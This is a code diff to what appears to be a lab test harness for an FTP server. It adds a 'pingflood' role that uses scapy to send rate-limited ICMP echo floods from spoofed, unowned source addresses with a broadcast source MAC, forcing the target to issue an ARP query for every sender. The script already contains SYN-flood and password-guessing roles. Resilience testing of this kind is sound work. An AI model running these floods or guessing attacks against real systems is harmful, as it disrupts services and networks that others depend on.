@@ -24,6 +24,9 @@
   earlyabort HOST SECONDS RIGHT  guesses in turn from a list whose RIGHT-th password is the right one:
                              PASS, 60 ms for a 230, else hang up and reconnect; JSON: when it got in
   patient HOST SECONDS RIGHT the same list, each answer waited for; JSON: when it got in
+  pingflood HOST IFACE RATE  echo requests to HOST from addresses nobody owns on its network, each from
+                             the broadcast Ethernet address (so HOST must ask ARP for every sender),
+                             RATE per second, sent on IFACE (scapy)
 """
 import ftplib
 import json
@@ -210,6 +213,23 @@ def synflood(host, source, rate):
     while True:
         send(IP(src=source, dst=host) / TCP(sport=RandShort(), dport=21, flags="S", seq=12345))
         time.sleep(interval)
+
+
+def pingflood(host, iface, rate):
+    from scapy.all import ICMP, IP, Ether, conf  # noqa: PLC0415
+    conf.verb = 0
+    link = conf.L2socket(iface=iface)
+    interval = 1.0 / rate
+    prefix = host.rsplit(".", 1)[0]
+    n = 0
+    next_at = time.monotonic()
+    while True:
+        sender = "%s.%d" % (prefix, 2 + n % 90)  # 128.128.1.2 to .91: nobody's
+        n += 1
+        link.send(Ether(src="ff:ff:ff:ff:ff:ff", dst="02:00:00:00:02:17") / IP(src=sender, dst=host) /
+                  ICMP(id=n, seq=n))
+        next_at += interval
+        time.sleep(max(0.0, next_at - time.monotonic()))
 
 
 def passcost(host, count):
@@ -416,6 +436,8 @@ def main():
     role, args = sys.argv[1], sys.argv[2:]
     if role == "good":
         good(args[0], float(args[1]), args[2])
+    elif role == "pingflood":
+        pingflood(args[0], args[1], float(args[2]))
     elif role == "greet":
         greet(args[0], int(args[1]))
     elif role == "idle":
